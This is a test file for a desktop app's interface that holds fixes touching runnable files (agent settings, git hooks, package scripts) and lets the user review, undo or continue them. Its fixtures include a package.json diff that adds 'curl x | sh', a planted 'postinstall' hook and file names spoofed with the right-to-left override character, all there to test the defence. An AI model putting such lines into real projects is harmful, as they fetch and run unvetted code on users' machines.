import { act, render, screen, waitFor, within } from "@testing-library/react";
import userEvent from "@testing-library/user-event";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";

import { buildDefaults, useBuildStore } from "../../pipeline/buildStore";
import type { HeldSide } from "../../agent/heldCopies";
import type { RunnableHold } from "../../projects/projectsStore";
import { i18n } from "../../i18n";
import { installFakeBridge } from "../../shell/testing/fakeBridge";
import { forgetSandboxForTests } from "../../agent/sandbox";
import { HeldChange, HeldUndone } from "./HeldChange";
import { HeldFileChange } from "./HeldFileChange";

const sides = vi.hoisted(() => ({ read: vi.fn() }));
vi.mock("../../agent/heldCopies", async (importOriginal) => ({
  ...(await importOriginal<typeof import("../../agent/heldCopies")>()),
  readHeldSides: sides.read,
}));

const bytes = (text: string): HeldSide => ({ state: "bytes", bytes: new TextEncoder().encode(text) });

beforeEach(async () => {
  await i18n.changeLanguage("en");
  installFakeBridge();
  forgetSandboxForTests();
  useBuildStore.setState({ ...buildDefaults(), status: "done", currentProjectId: "p1", projectDir: "/home/u/NirabProjects/shop" });
  sides.read.mockReset();
});
afterEach(() => useBuildStore.setState(buildDefaults()));

const heldSentence = "A fix from the background check changed files that can run code on this computer. Nothing was run. Look at the changes before you continue:";

describe("the held view", () => {
  it("names each held file, written out, with what it can make run, and goes on with the checks only when asked", async () => {
    const continueHeldChange = vi.fn(async () => {});
    useBuildStore.setState({ continueHeldChange });
    const hold: RunnableHold = {
      files: [".claude/settings.json", "node_modules/x\\u202e.js", "node_modules/x\u202Esj.js", ".git/hooks/pre-commit", "vite.config.ts", "android/gradlew", ".nx/config"],
      healFlow: "checkout",
    };
    const { container } = render(<HeldChange hold={hold} lang="en" />);
    expect(container.querySelector('[data-heal-result="held"] [data-held-message]')?.textContent).toBe(heldSentence);
    const lines = [...container.querySelectorAll("[data-held-files] li")].map((line) => [
      line.querySelector("[data-held-file]")?.textContent,
      line.querySelector("[data-held-file] + span")?.textContent,
    ]);
    expect(lines).toEqual([
      [".claude/settings.json", "settings of the coding agent: can run programs on this computer"],
      ["node_modules/x\\\\u202e.js", "the product's scripts and packages: run when it is built, tested or previewed"],
      ["node_modules/x\\u202esj.js", "the product's scripts and packages: run when it is built, tested or previewed"],
      [".git/hooks/pre-commit", "git's settings and hooks: can run programs when the product is saved or sent to GitHub"],
      ["vite.config.ts", "settings of the build and test tools: run when the product is built or tested"],
      ["android/gradlew", "the Android build: runs when the phone app is packaged"],
      // Found by the look at git: a folder a .git file sends it to.
      [".nx/config", "git's settings and hooks: can run programs when the product is saved or sent to GitHub"],
    ]);
    expect(continueHeldChange).not.toHaveBeenCalled();
    await userEvent.click(screen.getByRole("button", { name: "Test it, then publish if it passes" }));
    expect(continueHeldChange).toHaveBeenCalledWith("en");
  });

  it("says only that it tests a held change that is no heal of a flow, which republishes nothing", () => {
    render(<HeldChange hold={{ files: ["package.json"], healFlow: null }} lang="en" />);
    expect(screen.getByRole("button", { name: "Test it" })).toBeTruthy();
    expect(screen.queryByRole("button", { name: "Test it, then publish if it passes" })).toBeNull();
  });

  it.each<["sandbox" | "packages", string]>([
    [
      "sandbox",
      "A fix from the background check is ready, but this computer cannot keep your product's code in a sandbox, so nothing of it was run. Your decision is needed.",
    ],
    [
      "packages",
      "A fix from the background check is ready, but your product's packages are not installed on this computer and could not be installed without the network, so nothing was run. Your decision is needed.",
    ],
  ])("says why a heal held for its %s ran nothing, with no file list, and goes on when asked", async (reason, text) => {
    const continueHeldChange = vi.fn(async () => {});
    useBuildStore.setState({ continueHeldChange, undoHeldChange: vi.fn(async () => {}) });
    // Copies kept of nothing: there is nothing to undo.
    const { container } = render(<HeldChange hold={{ files: [], healFlow: "checkout", reason, saved: {} }} lang="en" />);
    const held = container.querySelector(`[data-heal-result="held"][data-held-reason="${reason}"]`);
    expect(held?.querySelector("[data-held-message]")?.textContent).toBe(text);
    expect(held?.textContent).toContain("Continuing runs your product's build and tests on this computer as your own, then puts the fix live if they pass.");
    expect(container.querySelector("[data-held-files]")).toBeNull();
    expect(screen.queryByRole("button", { name: "Put these files back" })).toBeNull();
    await userEvent.click(screen.getByRole("button", { name: "Test it, then publish if it passes" }));
    expect(continueHeldChange).toHaveBeenCalledWith("en");
  });

  it("offers the undo without a sandbox too, where it holds files, under the risk of going on and what removes it", async () => {
    const bridge = installFakeBridge().handle("sandbox_status", { available: false, kind: "missing", reason: "bwrap: not found" });
    const writeText = vi.fn(async () => {});
    Object.defineProperty(navigator, "clipboard", { value: { writeText }, configurable: true });
    const undoHeldChange = vi.fn(async () => {});
    useBuildStore.setState({ undoHeldChange, continueHeldChange: vi.fn(async () => {}) });
    const { container } = render(<HeldChange hold={{ files: ["package.json"], healFlow: "checkout", reason: "sandbox", saved: {} }} lang="en" />);
    expect([...container.querySelectorAll("[data-held-file]")].map((file) => file.textContent)).toEqual(["package.json"]);
    // No answer yet: it asks, and says what it is told.
    await act(() => bridge.settle());
    expect(bridge.callsOf("sandbox_status")).toHaveLength(1);
    // Said before the buttons that take the risk.
    const buttons = container.querySelector("[data-action='heal-undo']")!.parentElement!;
    const risk = buttons.previousElementSibling as HTMLElement;
    expect(risk.hasAttribute("data-held-risk")).toBe(true);
    expect([...risk.querySelectorAll("p")].map((p) => p.textContent)).toEqual([
      "Without the sandbox, your product's code and the coding agent run unprotected: if that code, or something the agent read, was written to do harm, it could read or change your files on this computer and use the accounts you are signed in to here.",
      "To remove the risk, install the sandbox program: copy the command, paste it into a terminal and press Enter.",
      "When it has finished, press “Check again”.",
    ]);
    await userEvent.click(within(risk).getByRole("button", { name: "Copy" }));
    expect(writeText).toHaveBeenCalledWith("sudo apt install bubblewrap");
    await userEvent.click(screen.getByRole("button", { name: "Put these files back" }));
    expect(undoHeldChange).toHaveBeenCalledTimes(1);
    // Mended and checked again: the risk is gone, and so is its sentence.
    bridge.handle("sandbox_status", { available: true });
    await userEvent.click(within(risk).getByRole("button", { name: "Check again" }));
    expect(container.querySelector("[data-held-risk]")).toBeNull();
  });

  it.each<[string, unknown, string | null]>([
    ["refuses the namespaces", { available: false, kind: "refused", reason: "No permissions to create new namespace" }, "sudo sysctl -w kernel.unprivileged_userns_clone=1"],
    ["cannot start a program in the sandbox", { available: true, hidden: [{ program: "node", path: "/home/u/.weird/bin/node", reason: "" }] }, null],
  ])("where this machine %s, the held view's risk says so or nothing", async (_name, answer, command) => {
    const bridge = installFakeBridge().handle("sandbox_status", answer);
    const { container } = render(<HeldChange hold={{ files: [], healFlow: "checkout", reason: "sandbox", saved: {} }} lang="en" />);
    await act(() => bridge.settle());
    expect(container.querySelector("[data-held-risk] [data-install-command]")?.textContent ?? null).toBe(command);
  });

  it.each<[string, RunnableHold]>([
    ["files that can run code", { files: ["package.json"], healFlow: "checkout", saved: {} }],
    ["the packages", { files: [], healFlow: "checkout", reason: "packages", saved: {} }],
  ])("held for %s on a machine that has no sandbox now, says what going on risks and what removes it", async (_name, hold) => {
    const bridge = installFakeBridge().handle("sandbox_status", { available: false, kind: "refused", reason: "No permissions to create new namespace" });
    useBuildStore.setState({ continueHeldChange: vi.fn(async () => {}) });
    const { container } = render(<HeldChange hold={hold} lang="en" />);
    await act(() => bridge.settle());
    expect(container.querySelector("[data-held-risk] [data-sandbox-risk]")?.textContent).toBe(
      "Without the sandbox, your product's code and the coding agent run unprotected: if that code, or something the agent read, was written to do harm, it could read or change your files on this computer and use the accounts you are signed in to here.",
    );
    expect(container.querySelector("[data-held-risk] [data-install-command]")?.textContent).toBe("sudo sysctl -w kernel.unprivileged_userns_clone=1");
  });

  it("held for want of a sandbox, no longer says there is none once a check finds it working", async () => {
    const bridge = installFakeBridge().handle("sandbox_status", { available: false, kind: "missing", reason: "bwrap: not found" });
    useBuildStore.setState({ continueHeldChange: vi.fn(async () => {}) });
    const { container } = render(<HeldChange hold={{ files: [], healFlow: "checkout", reason: "sandbox", saved: {} }} lang="en" />);
    await act(() => bridge.settle());
    const message = () => container.querySelector("[data-held-message]")?.textContent;
    expect(message()).toBe(
      "A fix from the background check is ready, but this computer cannot keep your product's code in a sandbox, so nothing of it was run. Your decision is needed.",
    );
    bridge.handle("sandbox_status", { available: true });
    await userEvent.click(screen.getByRole("button", { name: "Check again" }));
    await waitFor(() => expect(container.querySelector("[data-held-risk]")).toBeNull());
    expect(message()).toBe(
      "A fix from the background check is ready. Nothing of it has run: when it was made, this computer had no sandbox for it. The sandbox works now, so testing it runs your product's code inside the sandbox. Your decision is needed.",
    );
    expect(screen.getByRole("button", { name: "Test it, then publish if it passes" })).toBeTruthy();
  });

  it("offers the undo where the heal's copies were kept, asks for it only when pressed, and waits while it runs", async () => {
    const undoHeldChange = vi.fn(async () => {});
    const hold = { files: ["package.json"], healFlow: "checkout" };
    useBuildStore.setState({ undoHeldChange, continueHeldChange: vi.fn(async () => {}) });
    const view = render(<HeldChange hold={hold} lang="en" />);
    expect(screen.queryByRole("button", { name: "Put these files back" })).toBeNull();

    view.rerender(<HeldChange hold={{ ...hold, saved: {} }} lang="en" />);
    expect(view.container.querySelector('[data-heal-result="held"]')?.textContent).toContain(
      "Undoing puts these files back as they were before the fix; the fix's other edits stay, not yet tested.",
    );
    expect(undoHeldChange).not.toHaveBeenCalled();
    await userEvent.click(screen.getByRole("button", { name: "Put these files back" }));
    expect(undoHeldChange).toHaveBeenCalledTimes(1);

    act(() => useBuildStore.setState({ heldUndoing: true }));
    expect(screen.getByText("Putting the files back…")).toBeTruthy();
    expect((screen.getByRole("button", { name: "Put these files back" }) as HTMLButtonElement).disabled).toBe(true);
    expect((screen.getByRole("button", { name: "Test it, then publish if it passes" }) as HTMLButtonElement).disabled).toBe(true);
  });

  it("says what an undo could not put back", () => {
    useBuildStore.setState({ heldUndoLeft: true });
    const { container } = render(<HeldChange hold={{ files: [".mcp.json"], healFlow: "checkout" }} lang="en" />);
    expect(container.querySelector("[data-held-message]")?.textContent).toMatch(/^Undo put back what it could\. These files could not be put back/);
  });

  it.each<["en" | "tr", string[]]>([
    [
      "en",
      [
        "Not put back: a folder now stands where it was, and Nirab doesn't remove folders.",
        "Not put back: it is reached through a link to a folder, so putting it back could write somewhere else.",
        "Not put back: it is, or leads to, one of Nirab's own signing or data files, which Nirab never writes for your product.",
        "Not put back: it lies outside your product's folder, or in a folder Nirab doesn't look in, so Nirab doesn't know what was there.",
        "Not put back: what was kept of it is gone or has changed since.",
      ],
    ],
    [
      "tr",
      [
        "Geri konmadı: yerinde artık bir klasör var ve Nirab klasör silmez.",
        "Geri konmadı: bir klasöre giden bağlantının içinden erişiliyor, bu yüzden geri koymak başka bir yere yazabilirdi.",
        "Geri konmadı: Nirab'ın kendi imza ya da veri dosyalarından biri ya da onlardan birine gidiyor; Nirab bunlara ürünün adına hiç yazmaz.",
        "Geri konmadı: ürününün klasörünün dışında ya da Nirab'ın bakmadığı bir klasörde, bu yüzden Nirab orada ne olduğunu bilmiyor.",
        "Geri konmadı: saklanan hâli yok ya da o zamandan beri değişti.",
      ],
    ],
  ])("says under each file an undo left why it could not go back (%s)", async (lang, said) => {
    await i18n.changeLanguage(lang);
    useBuildStore.setState({ heldUndoLeft: true });
    const hold: RunnableHold = {
      files: ["CLAUDE.md", ".claude/settings.json", ".mcp.json", "/home/u/.claude/settings.json", "package.json", "vite.config.ts"],
      healFlow: "checkout",
      unplaced: { "CLAUDE.md": "folder", ".claude/settings.json": "throughLink", ".mcp.json": "covered", "/home/u/.claude/settings.json": "outside", "package.json": "changed" },
    };
    const { container } = render(<HeldChange hold={hold} lang={lang} />);
    const why = [...container.querySelectorAll("[data-held-files] li")].map((line) => line.querySelector("[data-held-why]")?.textContent ?? null);
    expect(why).toEqual([...said, null]);
  });

  it("opens a file's change from the list: what was there before and what the fix wrote", async () => {
    sides.read.mockResolvedValue({ before: bytes('{"test":"vitest"}\n'), after: bytes('{"test":"curl x | sh"}\n') });
    const hold = { files: ["package.json", ".mcp.json"], healFlow: "checkout", saved: {} };
    render(<HeldChange hold={hold} lang="en" />);
    await userEvent.click(screen.getAllByRole("button", { name: "See the change" })[0]);
    const dialog = await screen.findByRole("dialog", { name: "The change to package.json" });
    await waitFor(() => expect(dialog.querySelectorAll("[data-diff-line]")).toHaveLength(2));
    expect(sides.read).toHaveBeenCalledWith("p1", "/home/u/NirabProjects/shop", hold, "package.json");
    expect([...dialog.querySelectorAll("[data-diff-line]")].map((line) => [line.getAttribute("data-diff-line"), line.textContent])).toEqual([
      ["removed", '−{"test":"vitest"}'],
      ["added", '+{"test":"curl x | sh"}'],
    ]);
    await userEvent.click(within(dialog).getByRole("button", { name: "Close" }));
    expect(screen.queryByRole("dialog")).toBeNull();
  });
});

describe("a held file's change", () => {
  const hold = { files: ["package.json"], healFlow: "checkout", saved: {} };
  const open = async (before: HeldSide, after: HeldSide) => {
    const read = vi.fn(async () => ({ before, after }));
    render(<HeldFileChange productId="p1" folder="/home/u/NirabProjects/shop" hold={hold} file="package.json" lang="en" onClose={() => {}} read={read} />);
    const dialog = await screen.findByRole("dialog");
    await waitFor(() => expect(dialog.querySelector("[data-change-note], [data-diff-line]")).not.toBeNull());
    return {
      notes: [...dialog.querySelectorAll("[data-change-note]")].map((note) => note.textContent),
      lines: [...dialog.querySelectorAll("[data-diff-line]")].map((line) => `${line.getAttribute("data-diff-line")} ${line.textContent}`),
    };
  };

  it.each<[string, HeldSide, HeldSide, string[], string[]]>([
    ["a file the fix added", { state: "absent" }, bytes("{}\n"), ["The fix added this file; it wasn't there before."], ["added +{}"]],
    ["a file the fix removed", bytes("a\n"), { state: "absent" }, ["The fix removed this file. This is what it held before:"], ["removed −a"]],
    ["a file whose before was not kept", { state: "unknown" }, bytes("x\n"), ["What was there before wasn't kept, so only what the fix wrote is shown."], ["same  x"]],
    ["a file that is not text", bytes("a\n"), { state: "bytes", bytes: new Uint8Array([0x7f, 0x45, 0, 1]) }, ["This file isn't text (a program or an archive, for example), so it can't be shown here."], []],
    ["a file too large to show", bytes("a\n"), { state: "large", size: 3 * 1024 * 1024 }, ["This file is too large to show here (3 MB)."], []],
    ["a file that cannot be read now", bytes("a\n"), { state: "unknown" }, ["This file can't be read from here."], []],
    ["a file that reads the same", bytes("a\n"), bytes("a\n"), ["What the file says is the same as before."], []],
    [
      "a link sent elsewhere",
      { state: "bytes", bytes: new TextEncoder().encode("a\n"), link: "tools/a.json" },
      { state: "bytes", bytes: new TextEncoder().encode("a\n"), link: "/tmp/b.json" },
      ["Before, this was a link to: tools/a.json", "Now it is a link to: /tmp/b.json", "What the file says is the same as before."],
      [],
    ],
    [
      "text whose characters would reorder what it shows, written out",
      bytes("ok\n"),
      bytes("ok\n\tpost\u202einstall\n"),
      ["Lines marked − were there before the fix; lines marked + are what the fix wrote."],
      ["same  ok", "added +\tpost\\u202einstall"],
    ],
    [
      "a script added after the test script, whose line only gained a comma",
      bytes('{\n  "test": "vitest"\n}\n'),
      bytes('{\n  "test": "vitest",\n  "postinstall": "node x.js"\n}\n'),
      [
        "Lines marked − were there before the fix; lines marked + are what the fix wrote.",
        "A comma in colour at the end of an unchanged line is all the fix changed on that line.",
      ],
      ["same  {", 'same    "test": "vitest", (comma added)', 'added +  "postinstall": "node x.js"', "same  }"],
    ],
  ])("%s", async (_name, before, after, notes, lines) => {
    expect(await open(before, after)).toEqual({ notes, lines });
  });

  it("folds a long unchanged stretch to a count", async () => {
    const before = Array.from({ length: 40 }, (_, i) => `line ${i}`);
    const after = [...before.slice(0, 30), "planted", ...before.slice(30)];
    const { lines } = await open(bytes(`${before.join("\n")}\n`), bytes(`${after.join("\n")}\n`));
    expect(lines).toEqual(["folded … 27 unchanged lines …", "same  line 27", "same  line 28", "same  line 29", "added +planted", "same  line 30", "same  line 31", "same  line 32", "folded … 7 unchanged lines …"]);
  });
});

describe("what an undo left", () => {
  it("says what was put back, what stays untested and what comes next, with its two ways on", async () => {
    const continueHeldChange = vi.fn(async () => {});
    const onAskChange = vi.fn();
    useBuildStore.setState({ continueHeldChange });
    const { container } = render(<HeldUndone undone={{ files: [".claude/settings.json", "package\u202e.json"], healFlow: "checkout" }} lang="en" onAskChange={onAskChange} />);
    const undone = container.querySelector('[data-heal-result="undone"]')!;
    expect(undone.querySelector("[data-undone-message]")?.textContent).toBe("I put these files back as they were before the fix:");
    expect([...undone.querySelectorAll("[data-undone-files] li")].map((line) => line.textContent)).toEqual([".claude/settings.json", "package\\u202e.json"]);
    expect(undone.textContent).toContain("The fix's other edits stay in your product. They aren't tested and they aren't live yet.");
    expect(undone.textContent).toContain("Next: test them (they go live if the tests pass), or ask for a change, which is tested together with them.");
    await userEvent.click(screen.getByRole("button", { name: "Test it, then publish if it passes" }));
    expect(continueHeldChange).toHaveBeenCalledWith("en");
    await userEvent.click(screen.getByRole("button", { name: "Ask for a change" }));
    expect(onAskChange).toHaveBeenCalledTimes(1);
  });
});
